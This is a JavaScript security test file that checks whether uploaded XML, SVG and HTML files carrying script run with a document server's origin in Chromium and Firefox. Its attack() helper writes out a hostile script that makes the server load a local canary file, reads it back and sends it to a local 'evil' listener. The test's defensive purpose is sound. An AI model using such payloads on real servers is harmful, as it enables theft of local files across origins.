// What pages put on the server never runs as a page of the server's origin,
// in chromium and in firefox-esr: an uploaded XML file with XHTML script, an
// uploaded SVG with script, and HTML bytes loaded as the memory document
// (also asked for as "document.pdf.html"), each opened directly, framed and
// opened as a popup by a refused page and by an allowed one. Each file, were
// it run with the server's origin, would load a canary file into the memory
// through the server, read it back and report to the test: nothing reports,
// the memory keeps its document, and the uploads still download byte for
// byte. A refused page cannot frame the server's own page either. A real
// PDF in the memory, opened by the allowed page, is still shown (a
// screenshot of each browser's viewer is kept).
'use strict';
const fs = require('fs');
const http = require('http');
const path = require('path');
const h = require('./harness');
const { launchFirefox } = require('./firefox');

const chromium = h.loadChromium();
const binary = h.programArgument();
const { check, same, sameBytes, finish } = h.results();

// How long a page waits after it has framed and opened its targets: a script
// that runs at all reports within milliseconds.
const kSettleMs = 1500;

// The script each hostile file holds; `report` is the test's URL for it.
function attack(report, canary) {
  return `(function () {
  var report = function (what) {
    fetch(${JSON.stringify(report)} + '&what=' + encodeURIComponent(what) + '&origin=' + encodeURIComponent(String(self.origin)),
      { mode: 'no-cors' }).catch(function () {});
  };
  report('ran');
  fetch('/loaddocumentinmemory?f=' + encodeURIComponent(${JSON.stringify(canary)}))
    .then(function (r) { return r.text(); })
    .then(function (t) { report('load ' + t); return fetch('/files/memory/document.pdf'); })
    .then(function (r) { return r.text(); })
    .then(function (t) { report('read ' + t); })
    .catch(function (e) { report('failed ' + e); });
})();`;
}

// A page that frames every target, opens the popup ones, then tells the test.
function framingPage(who, framed, popups) {
  return `<!doctype html><html><head><title>${who}</title></head><body><script>
for (const u of ${JSON.stringify(framed)}) {
  const f = document.createElement('iframe');
  f.src = u;
  document.body.appendChild(f);
}
for (const u of ${JSON.stringify(popups)}) window.open(u, '_blank');
setTimeout(() => fetch('/done?who=${who}&browser=' + encodeURIComponent(location.hash.slice(1))), ${kSettleMs});
</script></body></html>`;
}

// A one-page PDF that shows `text`.
function onePagePdf(text) {
  const stream = 'BT /F1 36 Tf 72 700 Td (' + text + ') Tj ET';
  const objects = ['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    '<< /Length ' + stream.length + ' >>\nstream\n' + stream + '\nendstream',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>'];
  let pdf = '%PDF-1.4\n';
  const offsets = objects.map((o, i) => {
    const at = pdf.length;
    pdf += (i + 1) + ' 0 obj\n' + o + '\nendobj\n';
    return at;
  });
  const xref = pdf.length;
  pdf += 'xref\n0 ' + (objects.length + 1) + '\n0000000000 65535 f \n' +
    offsets.map((o) => String(o).padStart(10, '0') + ' 00000 n \n').join('') +
    'trailer\n<< /Size ' + (objects.length + 1) + ' /Root 1 0 R >>\nstartxref\n' + xref + '\n%%EOF\n';
  return Buffer.from(pdf, 'latin1');
}

// A multipart form with one file part.
function form(name, bytes) {
  const boundary = '----ql' + Date.now();
  const body = Buffer.concat([
    Buffer.from('--' + boundary + '\r\nContent-Disposition: form-data; name="file"; filename="' + name +
      '"\r\nContent-Type: application/octet-stream\r\n\r\n'),
    bytes, Buffer.from('\r\n--' + boundary + '--\r\n')]);
  return { body, type: 'multipart/form-data; boundary=' + boundary };
}

// A request as a local program makes it (no browser headers): status and bytes.
function local(port, target, { method = 'GET', body, type } = {}) {
  return new Promise((resolve, reject) => {
    const req = http.request({ host: '127.0.0.1', port, path: target, method,
      headers: Object.assign({ Host: 'localhost:' + port }, type ? { 'Content-Type': type } : {}) }, (res) => {
      const parts = [];
      res.on('data', (d) => parts.push(d));
      res.on('end', () => resolve({ status: res.statusCode, headers: res.headers, bytes: Buffer.concat(parts) }));
    });
    req.on('error', reject);
    req.end(body);
  });
}

// Resolves once `test` is true, checking every 50 ms for at most 20 s.
async function until(test) {
  for (let i = 0; i < 400; ++i) {
    if (await test()) return true;
    await new Promise((r) => setTimeout(r, 50));
  }
  return false;
}

h.runMain(async () => {
  const run = new h.TestRun('ql-foreign-');
  try {
    // The test's listeners: the refused page, the allowed page, and where a
    // script that ran reports.
    const ran = [];
    const done = new Map();
    const doneFor = (key) => {
      if (!done.has(key)) {
        let resolve;
        done.set(key, { promise: new Promise((r) => { resolve = r; }), resolve: () => resolve() });
      }
      return done.get(key);
    };
    const pages = {};
    const listener = (who) => http.createServer((req, res) => {
      const url = new URL(req.url, 'http://x');
      res.setHeader('Access-Control-Allow-Origin', '*');
      if (url.pathname === '/ran') {
        ran.push({ file: url.searchParams.get('file'), what: url.searchParams.get('what'),
          origin: url.searchParams.get('origin') });
        return res.end();
      }
      if (url.pathname === '/done') {
        doneFor(url.searchParams.get('who') + '/' + url.searchParams.get('browser')).resolve();
        return res.end();
      }
      res.setHeader('Content-Type', 'text/html');
      res.end(url.pathname === '/' + who ? pages[who] : '<!doctype html><title>' + who + '</title>');
    });
    const evil = await run.listen(listener('evil'));
    const shop = await run.listen(listener('shop'));
    const evilOrigin = 'http://127.0.0.1:' + evil.address().port;
    const shopOrigin = 'http://127.0.0.1:' + shop.address().port;

    const port = await h.freePort();
    const started = await run.startProgram(binary, port, {
      env: { DISPLAY: '', WAYLAND_DISPLAY: '', XDG_DATA_HOME: path.join(run.root, 'share'),
        XDG_CONFIG_HOME: path.join(run.root, 'config') },
      origins: [shopOrigin],
      prepare: (program) => {
        fs.writeFileSync(path.join(program, 'files', 'index.html'), '<!doctype html><p>own page</p>');
        // As an administrator would give SVG its type: one a browser runs.
        const ini = path.join(program, 'Setting.ini');
        fs.writeFileSync(ini, fs.readFileSync(ini, 'latin1').replace('[MIME]\r\n', '[MIME]\r\n.svg=image/svg+xml\r\n'));
      },
    });
    const server = 'http://localhost:' + port;
    const canary = path.join(run.root, 'canary.txt');
    fs.writeFileSync(canary, 'canary ' + Math.random());

    const report = (file) => evilOrigin + '/ran?file=' + file;
    const xml = Buffer.from('<?xml version="1.0" encoding="UTF-8"?>\n<Invoice xmlns:h="http://www.w3.org/1999/xhtml">' +
      '<h:script><![CDATA[' + attack(report('xml'), canary) + ']]></h:script></Invoice>\n');
    const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[' +
      attack(report('svg'), canary) + ']]></script></svg>\n');
    const html = Buffer.from('<!doctype html><html><body><script>' + attack(report('memory'), canary) +
      '</script></body></html>');
    for (const [name, bytes] of [['evil.xml', xml], ['evil.svg', svg]]) {
      const f = form(name, bytes);
      const r = await local(port, '/upload', { method: 'POST', body: f.body, type: f.type });
      same(r.status, 200, 'upload of ' + name + ' stored ' + r.bytes.toString());
    }
    const loaded = path.join(run.root, 'page.html');
    fs.writeFileSync(loaded, html);
    const load = await local(port, '/loaddocumentinmemory?f=' + encodeURIComponent(loaded));
    check(load.bytes.toString().includes('"success":true'), 'HTML bytes loaded as the memory document');

    const uploads = { 'evil.xml': xml, 'evil.svg': svg };
    const targets = [server + '/files/evil.xml', server + '/files/evil.svg', server + '/files/memory/document.pdf',
      server + '/files/memory/document.pdf.html'];
    pages.evil = framingPage('evil', targets.concat([server + '/files/index.html']), targets);
    pages.shop = framingPage('shop', targets, targets);

    // What holds for each browser once it has opened everything.
    const afterward = async (browser, downloaded) => {
      same(ran, [], browser + ': no hostile script ran');
      for (const [name, bytes] of Object.entries(uploads)) {
        const copies = downloaded.filter((d) => d.name === name);
        check(copies.length > 0, browser + ': ' + name + ' was downloaded (' + copies.length + ' times)');
        for (const c of copies) sameBytes(c.bytes, bytes, browser + ': ' + name + ' downloaded byte for byte');
      }
      const memory = await local(port, '/files/memory/document.pdf');
      sameBytes(memory.bytes, html, browser + ': the memory still holds its document');
    };

    // Chromium through playwright.
    const context = await run.launchChromium(chromium);
    {
      const downloads = [];
      const watch = (page) => page.on('download', (d) => downloads.push(d));
      context.pages().forEach(watch);
      context.on('page', watch);
      const direct = async (url) => {
        const tab = await context.newPage();
        try {
          return await tab.goto(url);
        } catch (e) {
          return null;  // a download starts instead of a page
        }
      };
      for (const url of targets.slice(0, 2)) {
        await direct(url);
      }
      const memory = await direct(targets[2]);
      same(memory && memory.status(), 403, 'chromium: the memory document typed in is refused');
      const longer = await direct(targets[3]);
      same(longer && longer.status(), 404, 'chromium: document.pdf.html is no memory item');
      for (const who of ['evil', 'shop']) {
        const tab = await context.newPage();
        await tab.goto((who === 'evil' ? evilOrigin : shopOrigin) + '/' + who + '#chromium');
        await doneFor(who + '/chromium').promise;
        if (who === 'evil') {
          // The own page's frame shows the browser's error page instead.
          const own = tab.frames().find((f) => f.url().endsWith('/files/index.html'));
          check(!own, 'chromium: the refused page cannot frame the server\'s own page (' +
            tab.frames().map((f) => f.url()).join(', ') + ')');
        }
      }
      const got = [];
      for (const d of downloads) got.push({ name: d.suggestedFilename(), bytes: fs.readFileSync(await d.path()) });
      await afterward('chromium', got);
    }

    // Firefox over Marionette.
    const ff = await launchFirefox(run.root);
    run.onEnd(() => ff.close());
    {
      for (const url of targets.slice(0, 2)) {
        await ff.newTab();
        ff.start(url);
      }
      await ff.newTab();
      await ff.navigate(targets[2]);
      check((await ff.loadedText()).includes('403'), 'firefox: the memory document typed in is refused');
      await ff.newTab();
      await ff.navigate(targets[3]);
      check((await ff.loadedText()).includes('404'), 'firefox: document.pdf.html is no memory item');
      for (const who of ['evil', 'shop']) {
        await ff.newTab();
        ff.start((who === 'evil' ? evilOrigin : shopOrigin) + '/' + who + '#firefox');
        await doneFor(who + '/firefox').promise;
      }
      const names = () => fs.readdirSync(ff.downloads);
      // Downloads end in a rename of their ".part" file.
      const complete = () => names().some((n) => /^evil.*\.xml$/.test(n)) && names().some((n) => /^evil.*\.svg$/.test(n)) &&
        !names().some((n) => n.endsWith('.part'));
      check(await until(complete), 'firefox: downloads complete ' + names().join(', '));
      const got = names().filter((n) => !n.endsWith('.part')).map((n) => ({
        name: n.replace(/\(\d+\)/, ''), bytes: fs.readFileSync(path.join(ff.downloads, n)) }));
      await afterward('firefox', got);
    }

    // A signed document is still there to see: the allowed page opens it.
    const pdf = path.join(run.root, 'signed.pdf');
    fs.writeFileSync(pdf, onePagePdf('Signed document'));
    await local(port, '/loaddocumentinmemory?f=' + encodeURIComponent(pdf));
    const shot = (browser) => path.join(process.env.QL_SCREENSHOT_DIR || run.root, 'sandboxed-pdf-' + browser + '.png');
    {
      const tab = await context.newPage();
      await tab.goto(shopOrigin + '/plain');
      const [popup] = await Promise.all([context.waitForEvent('page'),
        tab.evaluate((u) => { window.open(u); }, targets[2])]);
      // The viewer is a frame of its own inside the document's page.
      const viewer = await until(() => popup.frames().some((f) => f.url().startsWith('chrome-extension://')));
      check(viewer, 'chromium: the memory PDF opens in the PDF viewer');
      await new Promise((r) => setTimeout(r, 1000));  // its first page drawn
      await popup.screenshot({ path: shot('chromium') });
    }
    {
      await ff.newTab();
      await ff.navigate(shopOrigin + '/plain');
      await ff.loadedText();
      const before = await ff.marionette.command('WebDriver:GetWindowHandles');
      await ff.execute('window.open(arguments[0])', [targets[2]]);
      let popup;
      await until(async () => {
        const now = await ff.marionette.command('WebDriver:GetWindowHandles');
        popup = now.find((w) => !before.includes(w));
        return popup;
      });
      await ff.marionette.command('WebDriver:SwitchToWindow', { handle: popup });
      const text = await until(async () => /Signed document/.test(await ff.loadedText().catch(() => '')));
      check(text, 'firefox: the memory PDF is shown with its text');
      const { value } = await ff.marionette.command('WebDriver:TakeScreenshot', {});
      fs.writeFileSync(shot('firefox'), Buffer.from(value, 'base64'));
    }
  } finally {
    await run.end();
  }
  finish();
});
